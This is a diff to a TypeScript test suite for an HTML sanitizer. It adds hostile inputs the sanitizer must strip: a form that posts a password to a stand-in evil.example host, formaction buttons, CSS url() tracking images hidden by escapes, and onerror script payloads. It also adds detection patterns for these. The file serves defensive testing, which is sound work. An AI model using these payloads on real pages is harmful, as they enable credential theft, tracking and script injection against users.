@@ -1,4 +1,4 @@
-import { FRAME_SANDBOX, OWN_ORIGIN_FRAME_SANDBOX, sanitizeHtml } from './html-sanitizer';
+import { FRAME_SANDBOX, OWN_ORIGIN_FRAME_SANDBOX, sanitizeHtml, styleLoadsResource } from './html-sanitizer';
 
 /** Parses sanitized output so the checks look at elements, not at spelling. */
 function parse(html: string): HTMLElement {
@@ -11,8 +11,11 @@ function hasScriptSurface(root: HTMLElement): string[] {
   const found: string[] = [];
   for (const element of Array.from(root.querySelectorAll('*'))) {
     if (/^(script|iframe|frame|object|embed|style|base|link|meta)$/i.test(element.tagName)) found.push(element.tagName);
+    if (/^(form|input|button|select|option|textarea|datalist)$/i.test(element.tagName)) found.push(element.tagName);
     for (const attribute of Array.from(element.attributes)) {
       if (/^on/i.test(attribute.name) || attribute.name === 'srcdoc') found.push(attribute.name);
+      if (/^(formaction|form|action|background)$/i.test(attribute.name)) found.push(attribute.name);
+      if (attribute.name === 'style' && /url|image|\\/i.test(attribute.value)) found.push(`style=${attribute.value}`);
       if (/^\s*(javascript|vbscript):/i.test(attribute.value)) found.push(`${attribute.name}=${attribute.value}`);
     }
   }
@@ -34,6 +37,15 @@ const HOSTILE: [string, string][] = [
   ['a base element', '<base href="https://evil.example/">'],
   ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
   ['a form action', '<form action="javascript:window.hacked=1"><button>go</button></form>'],
+  ['a form that posts a typed password elsewhere',
+    '<form action="https://evil.example/steal" method="post"><label>Password <input type="password" name="p"></label><button>Entrar</button></form>'],
+  ['a control that submits on its own', '<button formaction="https://evil.example/" form="f">go</button><input type="image" src="x.png" formaction="https://evil.example/">'],
+  ['a select and a text area', '<select name="s"><optgroup label="g"><option>1</option></optgroup></select><textarea name="t">t</textarea><datalist><option>x</option></datalist>'],
+  ['a style that loads a tracking picture', '<p style="color:red; background:url(https://evil.example/t.png)">t</p>'],
+  ['a style url() hidden by an escape', '<p style="background-image: u\\72 l(https://evil.example/t.png)">t</p>'],
+  ['a style URL() in capitals after a comment', '<p style="/* x */ background: URL(\'https://evil.example/t.png\')">t</p>'],
+  ['a style image-set()', '<div style="background-image: image-set(\'https://evil.example/t.png\' 1x)">t</div>'],
+  ['a table background picture', '<table background="https://evil.example/t.png"><tr><td>t</td></tr></table>'],
   ['markup hidden in a comment trick', '<!--><img src=x onerror=window.hacked=1>-->'],
   ['a broken tag', '<img src=x onerror=window.hacked=1//'],
 ];
@@ -50,6 +62,25 @@ describe('sanitizeHtml', () => {
     for (const frame of Array.from(root.querySelectorAll('iframe'))) {
       expect(frame.getAttribute('src')).toMatch(/^https:\/\//);
     }
+  });
+
+  it.each([
+    ['color: red; text-align: center', false],
+    ['font-family: "Source Sans", serif', false],
+    ['background: URL(x.png)', true],
+    ['background: \\75 rl(x.png)', true],
+    ['background: u\\rl(x.png)', true],
+    ['list-style: src("x.png")', true],
+    ['background: -webkit-image-set("x.png" 1x)', true],
+  ])('tells whether the style %j loads anything', (css, loads) => {
+    expect(styleLoadsResource(css)).toBe(loads);
+  });
+
+  it('keeps the text of a dropped form, and the formatting of a style that loads nothing', () => {
+    const root = parse(sanitizeHtml('<form><p style="font-weight:bold">Horário</p><button>Enviar</button></form>'));
+    expect(root.querySelector('form, button')).toBeNull();
+    expect(root.querySelector('p')?.getAttribute('style')).toBe('font-weight:bold');
+    expect(root.textContent).toBe('HorárioEnviar');
   });
 
   it('keeps ordinary formatting, pictures and links, which open outside the app', () => {
